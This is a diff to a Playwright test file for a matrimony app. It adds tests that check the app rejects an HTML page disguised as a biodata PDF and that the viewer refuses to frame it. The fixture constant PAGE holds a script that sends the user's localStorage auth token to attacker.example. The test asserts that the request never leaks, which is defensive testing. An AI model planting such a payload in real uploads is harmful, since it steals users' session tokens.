@@ -7,9 +7,11 @@ import { ageOn } from '../dev/server/routes/accounts';
 import { DEFAULT_DEMO_PASSWORD } from '../dev/server/server';
 import { matrimonyMembers, seedShaadiState } from '../dev/server/seed/matrimony';
 import { DEMO_EMAIL, seedMembers } from '../dev/server/seed/members';
-import { collectErrors, origin, pushRoute, screenshot, signInStored } from './helpers';
+import { collectErrors, origin, pushRoute, screenshot, signInStored, standInOfItsOwn } from './helpers';
 
 const MEDIA = path.resolve(__dirname, '../dev/server/seed/media');
+const PAGE = '<!doctype html><script>fetch("https://attacker.example/?t=" + localStorage.getItem("auth_token"))</script>';
+const NOT_A_PDF_PICK = 'Only a PDF file can be uploaded as the biodata.';
 const menu = (page: Page) => page.getByLabel('Menu', { exact: true });
 const tile = (page: Page, name: string) => page.getByRole('button', { name: new RegExp(`^${name.toUpperCase()}, `) });
 
@@ -87,6 +89,66 @@ test('a detail shows its sections without a menu, and "BIODATA" opens the viewer
   await screenshot(page, 'shaadi_detail');
   await page.getByRole('button', { name: 'BIODATA' }).click();
   await expect(page.getByRole('heading', { name: "Priya's Biodata" })).toBeVisible();
+  // The viewer frames its own checked copy, never the service's address.
+  await expect(page.locator('iframe[src^="blob:"]')).toBeVisible();
+  await expect(page.getByLabel('Loading document')).toHaveCount(0);
+  await page.waitForTimeout(500);
+  await screenshot(page, 'pdf_viewer');
+});
+
+test('a page offered as the biodata is refused at the pick, by its name or by its first bytes', async ({ page }) => {
+  await signInStored(page, DEMO_EMAIL, DEFAULT_DEMO_PASSWORD);
+  await openList(page);
+  await page.getByRole('button', { name: 'Create/View My Profile' }).click();
+  await expect(page.getByRole('button', { name: 'UPLOAD' })).toBeVisible();
+  for (const file of [
+    { name: 'kundli.html', mimeType: 'text/html', buffer: Buffer.from(PAGE) },
+    { name: 'kundli.pdf', mimeType: 'application/pdf', buffer: Buffer.from(PAGE) },
+  ]) {
+    const chooser = page.waitForEvent('filechooser');
+    await page.getByRole('button', { name: 'UPLOAD' }).click();
+    await (await chooser).setFiles(file);
+    await expect(page.getByText(NOT_A_PDF_PICK).last()).toBeVisible();
+    await expect(page.getByText('No file selected')).toBeVisible();
+  }
+  await screenshot(page, 'shaadi_biodata_refused');
+});
+
+test.describe('a service that stored a page as the biodata anyway', () => {
+  standInOfItsOwn();
+
+  test('serves it sandboxed, and the viewer refuses it without framing it', async ({ page }) => {
+    const leaks: string[] = [];
+    await page.route('https://attacker.example/**', async (route) => {
+      leaks.push(route.request().url());
+      await route.abort();
+    });
+    const { token } = await signInStored(page, DEMO_EMAIL, DEFAULT_DEMO_PASSWORD);
+    await page.request.post(`${origin()}/__dev/faults`, { data: { uncheckedUploads: true } });
+    const created = await page.request.post(`${origin()}/api/shaadi-vivah`, {
+      headers: { Authorization: `Bearer ${token}` },
+      multipart: { first_name: 'Aarav', user_kudli: { name: 'kundli.html', mimeType: 'text/html', buffer: Buffer.from(PAGE) } },
+    });
+    const biodata = ((await created.json()) as { data: { bio_data: string } }).data.bio_data;
+    expect(biodata).toMatch(/\.html$/);
+    const served = await page.request.get(biodata);
+    expect(served.headers()).toMatchObject({ 'x-content-type-options': 'nosniff', 'content-security-policy': 'sandbox' });
+
+    await openList(page);
+    await expect(tile(page, 'Priya')).toBeVisible();
+    await tile(page, 'Priya').hover();
+    await expect(async () => {
+      await page.mouse.wheel(0, 2000);
+      await expect(tile(page, 'Aarav')).toBeVisible({ timeout: 1000 });
+    }).toPass();
+    await tile(page, 'Aarav').click();
+    await page.getByRole('button', { name: 'BIODATA' }).click();
+    await expect(page.getByText('Unable to Open PDF')).toBeVisible();
+    await expect(page.getByText('This file is not a PDF document.')).toBeVisible();
+    await expect(page.locator('iframe')).toHaveCount(0);
+    await screenshot(page, 'shaadi_biodata_viewer_refused');
+    expect(leaks).toEqual([]);
+  });
 });
 
 test('the demo member creates a profile, edits it, saves it unchanged and deletes it', async ({ page }) => {
